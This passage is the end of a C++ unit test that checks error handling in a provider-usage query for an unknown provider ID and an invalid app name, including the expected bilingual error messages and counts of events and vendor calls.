    auto [ok, ghost] = call("queryProviderUsage", Json{{"app", "claude"}, {"providerId", "ghost"}});
    EXPECT_FALSE(ok);
    EXPECT_EQ(ghost, "供应商不存在: ghost (Provider not found: ghost)");
    auto [ok2, bad_app] = call("queryProviderUsage", Json{{"app", "emacs"}, {"providerId", "ghost"}});
    EXPECT_FALSE(ok2);
    EXPECT_EQ(bad_app, parse_app_type("emacs").error().display());
    EXPECT_EQ(m_events.records().size(), results);
    EXPECT_EQ(m_vendor.hits(), 0);
}

} // namespace
} // namespace quvix
